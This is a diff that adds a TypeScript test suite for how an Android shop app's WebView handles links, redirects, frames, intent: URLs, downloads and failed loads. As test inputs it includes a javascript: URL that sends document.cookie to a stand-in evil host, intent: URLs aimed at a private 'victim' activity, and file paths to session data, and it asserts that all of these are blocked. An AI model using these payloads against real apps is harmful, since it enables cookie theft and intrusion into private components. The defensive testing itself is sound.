@@ -1,0 +1,306 @@
+// Where the shop's pages lead on Android: links, redirects, frames, new windows, other apps'
+// schemes, the device's own files, downloads and failed loads.
+import { afterEach, describe, expect, it } from 'vitest';
+import type { InstalledApp } from './fakes/android';
+import { Decide, SHOP, Shop, openShop } from './fakes/android/shop';
+
+const APPS: InstalledApp[] = [
+  { package: 'com.android.chrome', schemes: ['http', 'https'] },
+  { package: 'com.android.dialer', schemes: ['tel'] },
+  { package: 'com.google.android.gm', schemes: ['mailto'] },
+  { package: 'com.google.android.apps.messaging', schemes: ['sms', 'smsto'] },
+  { package: 'com.google.android.apps.maps', schemes: ['geo'] },
+  { package: 'com.android.vending', schemes: ['market'] },
+  { package: 'com.whatsapp', schemes: ['whatsapp'] },
+  { package: 'com.google.zxing.client.android', schemes: ['zxing'] },
+  // A file viewer: would open the app's own files if it were handed them.
+  { package: 'com.files.viewer', schemes: ['file', 'content'] },
+  // Not browsable: reachable only by an intent that names it.
+  { package: 'com.victim', activities: ['com.victim.internal.ResetActivity'] },
+];
+
+let shop: Shop;
+
+async function open(decide?: Decide, sdkInt?: number): Promise<Shop> {
+  shop = await openShop({ device: { apps: APPS, sdkInt }, decide });
+  return shop;
+}
+
+afterEach(() => {
+  // Whatever happened, the app did not die and used nothing the platform forbids.
+  expect(shop.device.crash).toBeNull();
+  expect(shop.device.faults).toEqual([]);
+});
+
+describe('links', () => {
+  it('puts a tapped link to the handler and loads it again by GET with the headers the WebView reported', async () => {
+    await open();
+    const target = `${SHOP}product/blue-mug/`;
+    shop.web.page.tapLink(target, { headers: { Referer: SHOP, 'Accept-Language': 'de-DE' } });
+    await shop.wait();
+
+    expect(shop.requests.at(-1)).toEqual({ url: target, isMainFrame: true });
+    const loads = shop.device.loads.filter((load) => load.url === target);
+    expect(loads).toEqual([expect.objectContaining({ by: 'app', method: 'GET', headers: { Referer: SHOP, 'Accept-Language': 'de-DE' } })]);
+    expect(shop.web.backList).toEqual([SHOP, target]);
+  });
+
+  it('loads a bare-URL navigation of an older Android without headers', async () => {
+    await open(undefined, 23);
+    shop.web.page.tapLink(`${SHOP}about/`);
+    await shop.wait();
+
+    expect(shop.requests.at(-1)).toEqual({ url: `${SHOP}about/`, isMainFrame: true });
+    expect(shop.appLoadsOf(`${SHOP}about/`)).toEqual([expect.objectContaining({ headers: {} })]);
+    expect(shop.web.currentUrl).toBe(`${SHOP}about/`);
+  });
+
+  it('loads a redirect that reaches the handler as a new GET of its target', async () => {
+    shop = await openShop({
+      device: { site: { [`${SHOP}go/sale`]: { kind: 'redirect', to: 'https://sale.example.org/' } } },
+    });
+    shop.web.page.tapLink(`${SHOP}go/sale`);
+    await shop.wait();
+
+    expect(shop.requests.map((r) => r.url)).toEqual([`${SHOP}go/sale`, 'https://sale.example.org/']);
+    expect(shop.appLoadsOf('https://sale.example.org/')).toHaveLength(1);
+    expect(shop.web.currentUrl).toBe('https://sale.example.org/');
+  });
+
+  it.each<[string, Decide]>([
+    ['prevents it', () => 'prevent'],
+    ['answers prevent later', () => new Promise((resolve) => setTimeout(() => resolve('prevent'), 300))],
+    ['fails to answer', () => Promise.reject(new Error('no answer'))],
+    ['throws', () => {
+      throw new Error('handler broke');
+    }],
+  ])('leaves the page as it is when the handler %s', async (_case, decide) => {
+    await open(decide);
+    shop.web.page.tapLink('https://elsewhere.example.net/');
+    await shop.wait(1000);
+
+    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
+    expect(shop.web.backList).toEqual([SHOP]);
+  });
+
+  it('loads the page once a later allow arrives', async () => {
+    await open(() => new Promise((resolve) => setTimeout(() => resolve('allow'), 500)));
+    shop.web.page.tapLink(`${SHOP}later/`);
+    await shop.wait(400);
+    expect(shop.web.currentUrl).toBe(SHOP);
+
+    await shop.wait(300);
+    expect(shop.web.currentUrl).toBe(`${SHOP}later/`);
+  });
+});
+
+describe('frames', () => {
+  it.each<[string, Decide, string[]]>([
+    ['an allowed', () => 'allow', ['https://pay.example.com/widget']],
+    ['a prevented', () => 'prevent', []],
+    // The WebView needs its answer at once; a later one cannot resume the frame.
+    ['a later allowed', () => new Promise((resolve) => setTimeout(() => resolve('allow'), 100)), []],
+  ])('keeps %s frame navigation inside its frame', async (_case, decide, frames) => {
+    await open(decide);
+    shop.web.page.tapLink('https://pay.example.com/widget', { frame: 'sub', gesture: false });
+    await shop.wait(500);
+
+    expect(shop.requests.at(-1)).toEqual({ url: 'https://pay.example.com/widget', isMainFrame: false });
+    expect(shop.web.page.frames).toEqual(frames);
+    expect(shop.web.backList).toEqual([SHOP]);
+    expect(shop.appLoadsOf('https://pay.example.com/widget')).toEqual([]);
+  });
+
+  it.each([
+    ['opens an app when the user tapped it', true, 1],
+    ['opens nothing by itself', false, 0],
+  ])('a frame with a tel: link %s', async (_case, gesture, launches) => {
+    await open();
+    shop.web.page.tapLink('tel:+4930123456', { frame: 'sub', gesture });
+    await shop.wait();
+
+    expect(shop.device.launched).toHaveLength(launches);
+    expect(shop.web.backList).toEqual([SHOP]);
+  });
+});
+
+describe("other apps' schemes", () => {
+  it.each([
+    ['tel:+4930123456', 'com.android.dialer', 'tel:+4930123456'],
+    ['mailto:orders@shop.example.com?subject=Order%2042', 'com.google.android.gm', 'mailto:orders@shop.example.com?subject=Order%2042'],
+    ['sms:+4930123456?body=hi', 'com.google.android.apps.messaging', 'sms:+4930123456?body=hi'],
+    ['geo:52.52,13.405?q=Shop', 'com.google.android.apps.maps', 'geo:52.52,13.405?q=Shop'],
+    ['market://details?id=com.shop.app', 'com.android.vending', 'market://details?id=com.shop.app'],
+    ['whatsapp://send?text=Look%20at%20this', 'com.whatsapp', 'whatsapp://send?text=Look%20at%20this'],
+    [
+      'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;S.mode=QR;end',
+      'com.google.zxing.client.android',
+      'zxing://scan/',
+    ],
+  ])('hands %s to the app that opens it, and the page stays', async (url, pkg, data) => {
+    await open();
+    shop.web.page.tapLink(url);
+    await shop.wait();
+
+    expect(shop.device.launched).toEqual([
+      {
+        package: pkg,
+        activity: `${pkg}.ViewActivity`,
+        intent: expect.objectContaining({
+          action: 'android.intent.action.VIEW',
+          data,
+          categories: ['android.intent.category.BROWSABLE'],
+          component: null,
+          selector: null,
+        }),
+      },
+    ]);
+    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
+    expect(shop.web.backList).toEqual([SHOP]);
+  });
+
+  it.each([
+    ['a scheme no app takes', 'skype:shop.support?call', null],
+    ['an intent: for an app that is not installed', 'intent://open/#Intent;scheme=shopapp;package=com.shop.app;end', null],
+    [
+      'the same, with a web fallback',
+      'intent://open/#Intent;scheme=shopapp;package=com.shop.app;S.browser_fallback_url=https%3A%2F%2Fshop.example.com%2Fget-the-app%2F;end',
+      `${SHOP}get-the-app/`,
+    ],
+    [
+      'the same, with a script as fallback',
+      'intent://open/#Intent;scheme=shopapp;S.browser_fallback_url=javascript%3Aalert(document.cookie);end',
+      null,
+    ],
+    ['a malformed intent:', 'intent://open/#Intent;scheme=shopapp;S.browser_fallback_url=https%3A%2F%2Fx.example%2F', null],
+    ['an intent: with a broken number', 'intent://open/#Intent;scheme=shopapp;launchFlags=lots;end', null],
+  ])('for %s opens no app and loads only an http(s) fallback', async (_case, url, fallback) => {
+    await open();
+    shop.web.page.tapLink(url);
+    await shop.wait();
+
+    expect(shop.device.launched).toEqual([]);
+    expect(shop.device.loads.map((load) => load.url)).toEqual(fallback ? [SHOP, fallback] : [SHOP]);
+    expect(shop.web.currentUrl).toBe(fallback ?? SHOP);
+  });
+
+  it.each([
+    ['names a private activity', 'intent:#Intent;component=com.victim/.internal.ResetActivity;end'],
+    ['names it through a selector', 'intent:#Intent;SEL;component=com.victim/.internal.ResetActivity;end'],
+    ['asks for the package alone', 'intent:#Intent;package=com.victim;end'],
+    ['carries the app\'s own files', 'intent://com.shop.files/orders.db#Intent;scheme=content;end'],
+  ])('never lets a page reach into an app when an intent: URL %s', async (_case, url) => {
+    await open();
+    shop.web.page.tapLink(url);
+    await shop.wait();
+
+    expect(shop.device.launched).toEqual([]);
+    expect(shop.web.backList).toEqual([SHOP]);
+  });
+});
+
+describe("the device's own files and scripts", () => {
+  it.each([
+    ['file:///data/data/com.shop.app/shared_prefs/session.xml', 'main'],
+    ['content://com.shop.app.files/orders.db', 'main'],
+    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'main'],
+    ['file:///sdcard/Download/', 'sub'],
+    ['content://media/external/images/1', 'sub'],
+  ] as const)('never loads or hands on %s (%s frame)', async (url, frame) => {
+    await open();
+    shop.web.page.tapLink(url, { frame });
+    await shop.wait();
+
+    expect(shop.requests.at(-1)?.url).toBe(url);
+    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
+    expect(shop.device.launched).toEqual([]);
+    expect(shop.web.page.frames).toEqual([]);
+  });
+});
+
+describe('new windows', () => {
+  it.each([
+    ['a link with target=_blank', true],
+    ['a script', false],
+  ])('opens the page of a window opened by %s in the same web view, leaving no second WebView', async (_case, gesture) => {
+    await open();
+    shop.web.page.openWindow('https://partner.example.com/offer', { gesture });
+    await shop.wait();
+
+    expect(shop.requests.at(-1)).toEqual({ url: 'https://partner.example.com/offer', isMainFrame: true });
+    expect(shop.web.backList).toEqual([SHOP, 'https://partner.example.com/offer']);
+    expect(shop.device.liveWebViews).toEqual([shop.web]);
+    expect(shop.web.page.blockedWindows).toEqual([]);
+  });
+
+  it('opens nothing when the handler prevents the new window', async () => {
+    await open(() => 'prevent');
+    shop.web.page.openWindow('https://partner.example.com/offer');
+    await shop.wait();
+
+    expect(shop.web.backList).toEqual([SHOP]);
+    expect(shop.device.liveWebViews).toEqual([shop.web]);
+  });
+});
+
+describe('downloads', () => {
+  const INVOICE = `${SHOP}account/invoice-42.pdf`;
+
+  it.each([
+    ['hands it to the browser', APPS, ['com.android.chrome']],
+    ['does nothing more without a browser', [], []],
+  ])('loads a download once, then %s, and never loops', async (_case, apps, launched) => {
+    shop = await openShop({ device: { apps, site: { [INVOICE]: { kind: 'download', mimeType: 'application/pdf' } } } });
+    shop.web.page.tapLink(INVOICE);
+    await shop.wait(10_000);
+
+    // The tap's own load, then the one load the download gets.
+    expect(shop.appLoadsOf(INVOICE)).toHaveLength(2);
+    expect(shop.requests.filter((r) => r.url === INVOICE)).toEqual(Array(3).fill({ url: INVOICE, isMainFrame: true }));
+    expect(shop.device.launched.map((l) => [l.package, l.intent.data])).toEqual(launched.map((pkg) => [pkg, INVOICE]));
+    expect(shop.web.backList).toEqual([SHOP]);
+  });
+
+  it('loads nothing for a download the handler prevents', async () => {
+    let asked = 0;
+    shop = await openShop({
+      device: { apps: APPS, site: { [INVOICE]: { kind: 'download', mimeType: 'application/pdf' } } },
+      // The tap is allowed, the download it turns out to be is not.
+      decide: (request) => (request.url === INVOICE && ++asked > 1 ? 'prevent' : 'allow'),
+    });
+    shop.web.page.tapLink(INVOICE);
+    await shop.wait(1000);
+
+    expect(shop.appLoadsOf(INVOICE)).toHaveLength(1);
+    expect(shop.device.launched).toEqual([]);
+  });
+});
+
+describe('failed loads', () => {
+  it.each([
+    [35, 'main'],
+    [35, 'sub'],
+    [22, 'main'],
+  ] as const)('reports each failure once to the resource-error handler (API %i, %s frame)', async (sdkInt, frame) => {
+    const url = frame === 'main' ? `${SHOP}offline/` : `${SHOP}img/mug.png`;
+    shop = await openShop({
+      device: { sdkInt, site: { [url]: { kind: 'error', errorCode: -2, description: 'net::ERR_NAME_NOT_RESOLVED' } } },
+    });
+    if (frame === 'main') shop.web.page.tapLink(url);
+    else shop.web.page.failResource(url, -2, 'net::ERR_NAME_NOT_RESOLVED');
+    await shop.wait();
+
+    expect(shop.errors).toEqual([
+      expect.objectContaining({ errorCode: -2, description: 'net::ERR_NAME_NOT_RESOLVED', url, isForMainFrame: frame === 'main' }),
+    ]);
+  });
+
+  it('never shows a page whose certificate is not trusted', async () => {
+    shop = await openShop({ device: { site: { 'https://bad-cert.example.com/': { kind: 'bad-certificate' } } } });
+    shop.web.page.tapLink('https://bad-cert.example.com/');
+    await shop.wait();
+
+    expect(shop.web.backList).toEqual([SHOP]);
+    expect(shop.pagesStarted).not.toContain('https://bad-cert.example.com/');
+  });
+});
